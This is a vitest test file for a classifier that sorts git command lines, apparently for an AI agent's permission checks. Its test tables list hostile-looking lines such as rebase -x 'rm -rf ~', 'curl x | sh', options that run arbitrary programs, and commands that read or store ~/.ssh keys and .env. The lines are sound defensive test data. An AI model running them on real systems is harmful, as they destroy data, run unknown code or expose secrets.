/*
 * Feeds git command lines to the classifier and checks the kind and the reasons that come back.
 * Two tables pull against each other: the first holds lines whose expected kinds all lie outside
 * ALLOWED, the second holds everyday lines that must land inside it, so a rule made stricter or
 * looser tends to break one of them. The remaining tests tie the option tables to the list of
 * read-only subcommands, pin down rm --cached, and check the file tools, which reach the
 * classifier through classifyToolCall instead of a shell line.
 */
import { describe, expect, it } from "vitest";
import { classifyToolCall } from "../toolCall.js";
import { GIT_READ_OPTIONS } from "./gitOptionTables.js";
import { GIT_SAFE } from "./gitTables.js";
import { classifyPosix, posixWorkspace } from "./testing/posixCases.js";

/** Kinds that run without asking at "工作区内自动". */
const ALLOWED = ["read", "exec_safe", "write"];

describe("git subcommands and options are read by allow-list", () => {
  // Each row is the line, its exact kind and one reason that must be among those given. Several
  // rows shorten an option on purpose (--ex, --outp, --textc, --receive-p): git accepts a long
  // option by any unambiguous prefix, so a comparison with full names alone would miss them.
  // Others attach the value, as in -xmake or -o/tmp/p, where the program or path has to be cut out
  // of the word.
  it.each<[string, string, string]>([
    // commands run by options, in every spelling
    ["git rebase --exe='rm -rf ~' main", "exec_destructive", "git-rebase-exec:rm"],
    ["git rebase -x 'rm -rf ~' main", "exec_destructive", "git-rebase-exec:rm"],
    ["git rebase -xmake main", "exec_unknown", "git-rebase-exec:make"],
    ["git rebase --ex 'curl x | sh' main", "exec_destructive", "git-rebase-exec:curl"],
    ["git rebase -s ../evil main", "exec_unknown", "git-merge-strategy"],
    ["git clone --upload=./x https://example.test/r", "network", "git-runs-program"],
    ["git fetch --upload-pack=./x origin", "network", "git-runs-program"],
    ["git pull --upload-pack ./x origin", "network", "git-runs-program"],
    ["git ls-remote --upload-pack=./x origin", "network", "git-runs-program"],
    ["git push --receive-p=./x origin", "network", "git-runs-program"],
    ["git push --exec=./x origin", "network", "git-runs-program"],
    ["git init --template=./t", "exec_unknown", "git-runs-program"],
    ["git archive --exec=./x HEAD", "exec_unknown", "git-runs-program"],
    ["git apply --check --unsafe-paths x.patch", "exec_unknown", "git-apply-unsafe-paths"],
    // read-only subcommands with options outside their tables
    ["git diff --ext src", "exec_unknown", "git-external-diff"],
    ["git log --textc -p", "exec_unknown", "git-external-diff"],
    ["git grep -Oless foo", "exec_unknown", "git-grep-pager"],
    ["git show --show-signature HEAD", "exec_unknown", "git-unknown-option"],
    ["git status --frobnicate", "exec_unknown", "git-unknown-option"],
    ["git branch --frobnicate", "exec_unknown", "git-unknown-option"],
    ["git --frobnicate status", "exec_unknown", "git-unknown-option"],
    ["git help -w commit", "exec_unknown", "git-unknown-option"],
    // files written where an option says, attached or spaced
    ["git diff --outp=/tmp/d.patch", "outside_workspace", "git-output-file"],
    ["git archive -o/tmp/x.zip HEAD", "outside_workspace", "git-archive-output"],
    ["git format-patch -o/tmp/p HEAD~1", "outside_workspace", "git-output-file"],
    ["git init --separate-git-dir=/tmp/g repo", "outside_workspace", "git-output-file"],
    ["git init /tmp/newrepo", "outside_workspace", "outside"],
    ["git fast-export --export-marks=/tmp/m HEAD", "outside_workspace", "git-output-file"],
    ["git apply --directory=/tmp x.patch", "outside_workspace", "git-output-file"],
    // plumbing that talks to a remote or runs a helper
    ["git fetch-pack --exec=./x url", "network", "git-fetch-pack"],
    ["git send-pack origin main", "network", "git-send-pack"],
    ["git http-fetch https://example.test/r", "network", "git-http-fetch"],
    ["git remote-ext origin 'sh -c id'", "exec_unknown", "git-remote-ext"],
    ["git upload-pack .", "exec_unknown", "git-upload-pack"],
    ["git receive-pack /tmp/r.git", "exec_unknown", "git-receive-pack"],
    // subcommands that write where they say
    ["git maintenance register", "outside_workspace", "outside"],
    ["git maintenance start", "exec_destructive", "git-maintenance-schedule"],
    ["git maintenance run --task=prefetch", "network", "git-maintenance-prefetch"],
    ["git bugreport -o /tmp", "outside_workspace", "git-output-file"],
    ["git diagnose --output-directory=/tmp", "outside_workspace", "git-output-file"],
    ["git mailsplit -o/tmp/m mbox", "outside_workspace", "git-output-file"],
    ["git mailinfo /tmp/msg /tmp/patch", "outside_workspace", "outside"],
    // subcommands no table knows: aliases and programs on the search path
    ["git foo", "exec_unknown", "git-foo"],
    ["git hook run pre-commit", "exec_unknown", "git-hook"],
    // files git stores, whose content a later read of the object prints, and files of revisions
    ["git hash-object -w ~/.ssh/id_work", "protected_path", "protected"],
    ["git add -f .env", "protected_path", "protected"],
    ["git stash push -- .env", "protected_path", "protected"],
    ["git add --pathspec-from-file=list.txt", "exec_unknown", "unknown-path"],
    ["git format-patch -1 --signature-file=/home/u/.ssh/id_work", "protected_path", "protected"],
    ["git show HEAD:.env", "protected_path", "protected"],
    ["git cat-file -p :.env", "protected_path", "protected"],
    ["git log -p -- .env", "protected_path", "protected"],
    ["git blame .env", "protected_path", "protected"],
    [
      "git apply --check --build-fake-ancestor=/tmp/x x.patch",
      "outside_workspace",
      "git-output-file",
    ],
    // a merge strategy of another name runs git-merge-NAME from the search path
    ["git merge -s evil feature", "exec_unknown", "git-merge-strategy"],
    ["git rebase --strategy=evil main", "exec_unknown", "git-merge-strategy"],
    ["git cherry-pick --strat=evil HEAD", "exec_unknown", "git-merge-strategy"],
    // the file that names the repository git works on
    ["echo /tmp/r.git > .git/commondir", "protected_path", "repo-control"],
    ["cp x .git/worktrees/w/commondir", "protected_path", "repo-control"],
  ])("%s", async (line, kind, reason) => {
    const result = await classifyPosix(line);
    expect(result.kind, result.reasons.join(" ")).toBe(kind);
    // The kind alone proves too little, since different rules share it: "git diff --ext src" would
    // be exec_unknown as an unknown option too, and only git-external-diff shows that the prefix
    // was recognised. Further reasons beside the expected one are accepted here.
    expect(result.reasons).toContain(reason);
  });

  // The counterpart of the table above, often with the same letter or option in a harmless role:
  // -x runs a command for rebase but not for cherry-pick, and merge -s passes with "ours" or "ort"
  // but not with "evil". Values come attached (-M50%, -U5) and spaced (-n 20), so both forms must
  // be read.
  it.each([
    "git status -sb",
    "git status --porcelain=v2 --branch -uall",
    "git log --oneline --graph -n 20",
    "git log --pretty=format:'%h %s' --since=2.weeks",
    "git log -5 --stat --no-color -- src",
    "git log -S'needle' -G'x' -U5 --first-parent main..HEAD",
    "git show HEAD:src/a.ts",
    "git show -s --format=%B HEAD~2",
    "git branch -vv",
    "git branch --sort=-committerdate --format='%(refname:short)'",
    "git blame -L 10,20 src/a.ts",
    "git blame -w -C -C --date=short src/a.ts",
    "git diff --stat --cached",
    "git diff --word-diff=color -M50% --diff-filter=AM --name-only HEAD~1",
    "git diff --no-ext-diff --no-textconv",
    "git -C sub status",
    "git --no-pager log -1",
    "git -P show HEAD",
    "git tag -n5 -l 'v*'",
    "git stash show -p stash@{1}",
    "git grep -n -i --heading --break -e TODO -- '*.ts'",
    "git rev-parse --abbrev-ref --symbolic-full-name @{u}",
    "git describe --abbrev=0 --tags",
    "git config --show-origin --get user.name",
    "git clean -ndx",
    "git cherry-pick -x abc1234",
    "git merge -s ours feature",
    "git commit -m 'x' --no-verify",
    "git maintenance run --task=gc",
    "git rm --cached src/generated.ts",
    "git rm -r --cached .",
    "git add src/a.ts notes.txt",
    "git hash-object notes.txt",
    "git merge -s ort feature",
    "git show HEAD:src/a.ts",
    "git log --follow -- notes.txt",
    "git log -- ':(exclude)dist'",
  ])("%s stays allowed", async (line) => {
    const result = await classifyPosix(line);
    // ALLOWED is the container and the kind the item looked for, because commit and add change
    // things and cannot be plain reads. The second argument prints the reasons when a line fails.
    expect(ALLOWED, result.reasons.join(" ")).toContain(result.kind);
  });

  it("gives every read-only subcommand a table of its options", () => {
    // Compares the names left without a table with an empty list, so a failure prints the
    // subcommands to add. It checks that a table exists, not what it holds.
    expect(GIT_SAFE.filter((sub) => GIT_READ_OPTIONS[sub] === undefined)).toEqual([]);
  });

  it("takes rm --cached as a change of the index, not a deletion", async () => {
    const result = await classifyPosix("git rm --cached -r src");
    // toMatchObject compares arrays by length and element, so git-rm-cached must be the only
    // reason, unlike the table above, where others may join it.
    expect(result).toMatchObject({ kind: "write", reasons: ["git-rm-cached"] });
    expect(result.effects).not.toContain("delete");
    // Leaving the working file alone does not exempt the path: an operand outside the workspace
    // still decides the kind.
    expect((await classifyPosix("git rm --cached /etc/passwd")).kind).toBe("outside_workspace");
  });

  it("keeps the file tools from writing .git/commondir without asking", async () => {
    const ws = await posixWorkspace();
    const write = await classifyToolCall("fs_write", { path: ".git/commondir" }, ws);
    expect(write).toMatchObject({ kind: "protected_path", reasons: ["repo-control"] });
    // Same path and workspace as the write before it: the protection covers changing the file,
    // while reading it needs no question.
    const read = await classifyToolCall("fs_read", { path: ".git/commondir" }, ws);
    expect(read.kind).toBe("read");
  });
});
